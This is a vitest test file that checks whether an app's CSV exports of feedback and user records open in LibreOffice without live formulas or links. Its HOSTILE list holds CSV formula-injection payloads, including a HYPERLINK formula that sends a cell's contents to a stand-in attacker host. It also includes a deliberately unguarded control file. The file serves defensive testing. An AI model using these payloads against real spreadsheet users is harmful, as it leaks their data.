import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect } from 'vitest';
import { addStaffPhone, deskRequest, deskSignIn } from '../../testing/desk.ts';
import { it } from '../../testing/fixtures.ts';
import type { TestService } from '../../testing/service.ts';
import { openedInSpreadsheet, SEPARATORS, sofficePath } from '../../testing/spreadsheet.ts';

const STAFF = '09120000001';

/** Texts from outside that a spreadsheet could take for a formula or a link, and plain ones. */
const HOSTILE = [
  '\0=HYPERLINK("http://attacker.test/?"&C2,"نمایش")',
  'x;=3+3',
  'x\t=3+3',
  '=3+3',
  '+3+3',
  '-3+3',
  '@SUM(1;2)',
  '\t=3+3',
  '\r=3+3',
  '\n=3+3',
  '\x01=3+3',
  '\x1f=3+3',
  '\x7f=3+3',
  '\x85=3+3',
  'a";=3+3;"b',
  'خط اول\r\nخط دوم',
  'سلام، دنیا',
];

/** The sheet holds a cell whose content the spreadsheet computes, or a link it follows. */
const LIVE = /table:formula=|<text:a\b/;

const soffice = sofficePath();
let work: string;
beforeEach(() => {
  work = mkdtempSync(join(tmpdir(), 'kelvora-csv-'));
});
afterEach(() => rmSync(work, { recursive: true, force: true }));

/** The desk's files of feedback and users, holding the hostile texts, written to `work`. */
async function exportedFiles(service: TestService): Promise<string[]> {
  await addStaffPhone(service.db, STAFF);
  const rows = HOSTILE.map((text, i) => ({
    phone: `0912000${String(i).padStart(4, '0')}`,
    text,
    created_at: i,
  }));
  await service.db
    .insertInto('users')
    .values(
      rows.map(({ phone, text, created_at }) => ({
        phone,
        name: text,
        work: text,
        reshte: 'مکانیک',
        created_at,
        updated_at: created_at,
      })),
    )
    .execute();
  await service.db
    .insertInto('feedback')
    .values(rows.map((row) => ({ ...row, page: row.text })))
    .execute();
  const cookie = await deskSignIn(service, STAFF);
  const files = [];
  for (const name of ['feedback.csv', 'users.csv']) {
    const reply = await deskRequest(service, `export/${name}`, { cookie });
    expect(reply.statusCode).toBe(200);
    files.push(join(work, name));
    writeFileSync(files.at(-1)!, reply.rawPayload);
  }
  return files;
}

/** The hostile texts as one cell each, as the files were written before they were guarded. */
function unguardedFile(): string {
  const file = join(work, 'unguarded.csv');
  writeFileSync(
    file,
    HOSTILE.map((text) => (/[",\r\n]/.test(text) ? `"${text.replace(/"/g, '""')}"` : text))
      .map((cell, i) => `${i + 1},${cell}\r\n`)
      .join(''),
  );
  return file;
}

// The files are written the same from either database; SQLite alone also stores a NUL.
describe.skipIf(!soffice)("the desk's CSV files opened in LibreOffice", () => {
  it.for(Object.entries(SEPARATORS))(
    'split on a %s hold no formula and no link',
    { timeout: 120_000 },
    async ([, separator], { serve }) => {
      const files = [...(await exportedFiles(await serve())), unguardedFile()];
      const sheets = await openedInSpreadsheet(soffice!, files, separator, work);
      const control = sheets.pop();
      for (const sheet of sheets) {
        expect(sheet).not.toMatch(LIVE);
        expect(sheet).toContain('سلام، دنیا');
        expect(sheet).toContain('نمایش');
      }
      // The same texts written bare do come alive, so the sheets were read with formulas on.
      expect(control).toMatch(LIVE);
    },
  );
});

if (!soffice) console.log('skipping the spreadsheet rows: no LibreOffice (set SOFFICE_PATH)');
